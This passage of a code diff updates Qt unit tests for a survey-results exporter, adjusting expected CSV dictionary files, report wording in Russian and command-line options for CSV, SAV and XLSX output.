+        options.folder = QFile::decodeName(m) + QStringLiteral("/out");
+        const collect::ExportResult result = collect::exportCsv(*m_store, options);
+        say(result.error);
+        ::_exit(!result.ok && result.error.contains(QStringLiteral("не удается создать папку: на диске нет места")) ? 0
+                                                                                                                  : 1);
+    }
+    ::close(pipeFds[1]);
+    QByteArray said;
+    char buf[1024];
+    for (ssize_t n; (n = ::read(pipeFds[0], buf, sizeof buf)) > 0;)
+        said.append(buf, n);
+    ::close(pipeFds[0]);
+    int status = 0;
+    QCOMPARE(::waitpid(pid, &status, 0), pid);
+    QVERIFY(WIFEXITED(status));
+    if (WEXITSTATUS(status) == 77)
+        QSKIP(said.constData());
+    QVERIFY2(WEXITSTATUS(status) == 0, said.constData());
 }
 
 namespace {
@@ -632,7 +792,7 @@ void TestExport::postgresGivesTheSameTables()
     QVERIFY(both(QStringLiteral("csv1251"), collect::exportCsv, options));
     for (const QString &name : {QStringLiteral("csv"), QStringLiteral("csv1251")}) {
         const QMap<QString, QByteArray> a = filesIn(dir.filePath(name + QStringLiteral("-sqlite")));
-        QCOMPARE(a.size(), 24);
+        QCOMPARE(a.size(), 48); // a table and its dictionary per survey
         QCOMPARE(filesIn(dir.filePath(name + QStringLiteral("-postgresql"))), a);
     }
 
@@ -661,7 +821,7 @@ void TestExport::postgresGivesTheSameTables()
         QFile f(path);
         f.open(QIODevice::ReadOnly);
         QString html = QString::fromUtf8(f.readAll());
-        html.remove(QRegularExpression(QStringLiteral("<p class=\"meta\">База: [^<]*</p>")));
+        html.remove(QRegularExpression(QStringLiteral("<p class=\"meta\">База данных: [^<]*</p>")));
         return html;
     };
     const QString htmlA = withoutMeta(ra);
@@ -683,7 +843,7 @@ void TestExport::programCollectsAndExports()
     QVERIFY(QDir().mkpath(saved));
     for (const Respondent &r : exportfixture::known()) {
         collect::IncomingFile in;
-        QVERIFY2(exportfixture::saved(saved, r, in, &error), qPrintable(error));
+        QVERIFY2(exportfixture::saved(saved, exportfixture::whole(r), in, &error), qPrintable(error));
     }
     const QString db = dir.filePath(QStringLiteral("results.sqlite"));
     auto program = [&](const QStringList &args) {
@@ -707,6 +867,8 @@ void TestExport::programCollectsAndExports()
              0);
     qint64 rows = 0;
     for (const QFileInfo &f : QDir(out).entryInfoList({QStringLiteral("*.csv")}, QDir::Files)) {
+        if (f.fileName().endsWith(QStringLiteral(" (словарь).csv")))
+            continue;
         QFile file(f.filePath());
         QVERIFY(file.open(QIODevice::ReadOnly));
         rows += file.readAll().count("\r\n") - 1; // a value never holds a line break
@@ -718,7 +880,7 @@ void TestExport::programCollectsAndExports()
     QCOMPARE(program({QStringLiteral("report"), QStringLiteral("--db"), db, QStringLiteral("--out"), report}), 0);
     QFile html(report);
     QVERIFY(html.open(QIODevice::ReadOnly));
-    QVERIFY(html.readAll().contains(QStringLiteral("Всего анкет: %1.").arg(collected).toUtf8()));
+    QVERIFY(html.readAll().contains(QStringLiteral("Всего респондентов: %1.").arg(collected).toUtf8()));
 }
 
 void TestExport::commands_data()
@@ -744,8 +906,26 @@ void TestExport::commands_data()
                        QStringLiteral("--out"),
                        out}
         << 0
-        << QStringList{QStringLiteral("16 Удовлетворенность качеством общего образования Родители.csv"),
+        << QStringList{QStringLiteral("16 Удовлетворенность качеством общего образования Родители (словарь).csv"),
+                       QStringLiteral("16 Удовлетворенность качеством общего образования Родители.csv"),
+                       QStringLiteral("34 Социальный опыт 11кл Родители (словарь).csv"),
                        QStringLiteral("34 Социальный опыт 11кл Родители.csv")};
+    QTest::newRow("csv with labels, one territory")
+        << QStringList{QStringLiteral("export"),      QStringLiteral("--db"),  db,
+                       QStringLiteral("--format"),    QStringLiteral("csv"),   QStringLiteral("--labels"),
+                       QStringLiteral("--territory"), QStringLiteral("40"),    QStringLiteral("--survey"),
+                       QStringLiteral("34"),          QStringLiteral("--out"), out}
+        << 0
+        << QStringList{QStringLiteral("34 Социальный опыт 11кл Родители (словарь).csv"),
+                       QStringLiteral("34 Социальный опыт 11кл Родители.csv")};
+    QTest::newRow("labels with sav") << QStringList{QStringLiteral("--db"),
+                                                    db,
+                                                    QStringLiteral("--format"),
+                                                    QStringLiteral("sav"),
+                                                    QStringLiteral("--labels"),
+                                                    QStringLiteral("--out"),
+                                                    out}
+                                     << 2 << QStringList{};
     QTest::newRow("xlsx by default") << QStringList{QStringLiteral("--db=") + db, QStringLiteral("--survey=22"),
                                                     QStringLiteral("--out"), out}
                                      << 0 << QStringList{collect::WorkbookName};
@@ -753,7 +933,9 @@ void TestExport::commands_data()
                                         QStringLiteral("--format"), QStringLiteral("SAV"),
                                         QStringLiteral("--survey"), QStringLiteral("35"),
                                         QStringLiteral("--out"),    out}
-                         << 0 << QStringList{QStringLiteral("35 Социальный опыт 11кл Педагог.sav")};
+                         << 0
+                         << QStringList{QStringLiteral("35 Социальный опыт 11кл Педагог.sav"),
+                                        QStringLiteral("35 Социальный опыт 11кл Педагог.sps")};
     QTest::newRow("unknown format") << QStringList{QStringLiteral("--db"),     db,
                                                    QStringLiteral("--format"), QStringLiteral("pdf"),
                                                    QStringLiteral("--out"),    out}
